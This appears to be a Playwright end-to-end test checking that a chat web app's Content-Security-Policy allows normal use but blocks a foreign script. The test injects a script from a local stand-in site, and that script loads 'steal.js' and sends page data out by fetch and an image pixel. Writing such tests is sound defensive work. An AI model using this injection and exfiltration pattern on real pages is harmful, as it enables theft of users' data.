// The web app under its Content-Security-Policy, exactly as the site sends it, in real
// Chromium: what the app does (sign-in over the XMPP WebSocket, the web API, fonts,
// avatars, a chat) breaks no rule, while a script slipped into the page from another
// origin neither loads nor sends. (Other journeys run with eval allowed besides, for the
// test driver's polling.)
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { createTestAccount, testAdmin } from '../support/accounts';
import { closeBrowser, openApp, signInThroughUi } from '../support/browser';
import { signIn as signInPeer } from '../support/peers';
import { until as untilWithin } from '../support/until';

const until = (what: string, ok: () => Promise<boolean>) => untilWithin(what, ok, 15_000, 100);

afterAll(closeBrowser);

const violations = (page: Page) => page.evaluate('window.__violations') as Promise<string[]>;

/** Polls from here (the page may not evaluate code of ours under the policy). */
/** Another site on loopback: serves a script and counts what reaches it. */
async function otherSite(): Promise<{ server: Server; origin: string; hits: string[] }> {
  const hits: string[] = [];
  const server = createServer((req, res) => {
    hits.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'text/javascript', 'Access-Control-Allow-Origin': '*' });
    res.end('window.__stolen = "ran";');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.2', resolve));
  return { server, origin: `http://127.0.0.2:${(server.address() as AddressInfo).port}`, hits };
}

test('the app runs within the policy; a foreign script neither loads nor sends data out', async () => {
  const user = await createTestAccount('csp');
  const peer = await signInPeer('cspfriend');
  const friend = peer.account;
  await testAdmin().makeFriends(user.username, friend.username);
  const site = await otherSite();
  const app = await openApp({ contentPolicy: true });
  try {
    // Recorded from outside the page's own scripts, before any of them runs.
    await app.page.addInitScript(`window.__violations = [];
      document.addEventListener('securitypolicyviolation', (e) => window.__violations.push(e.violatedDirective + ' ' + e.blockedURI));`);
    await app.page.reload({ waitUntil: 'load' });
    await signInThroughUi(app.page, user.username, user.password);
    await app.page.getByText(friend.username, { exact: true }).first().waitFor();
    await app.page.getByTestId(`contact-${friend.jid}`).click();
    await app.page.getByTestId('screen-Chat').waitFor();
    await app.page.getByPlaceholder('Type a message...').fill('under the policy');
    await app.page.getByLabel('send', { exact: true }).click();
    await peer.until(
      (s) => JSON.stringify([...(s.chats.chats.get(user.jid)?.newestFirst() ?? [])]).includes('under the policy'),
      'the message',
    );
    expect(await violations(app.page)).toEqual([]);
    expect(app.errors).toEqual([]);

    await app.page.evaluate(`(() => {
      const s = document.createElement('script');
      s.src = '${site.origin}/steal.js';
      document.head.appendChild(s);
      fetch('${site.origin}/out?data=' + encodeURIComponent(document.title)).catch(() => undefined);
      new Image().src = '${site.origin}/pixel?data=1';
    })()`);
    await until('the three refusals', async () => (await violations(app.page)).length >= 3);
    expect((await violations(app.page)).map((v) => v.split(' ')[0]).sort()).toEqual([
      'connect-src',
      'img-src',
      'script-src-elem',
    ]);
    expect(await app.page.evaluate('window.__stolen')).toBeUndefined();
    expect(site.hits).toEqual([]);
  } finally {
    await app.close();
    await peer.signOut();
    site.server.close();
  }
});
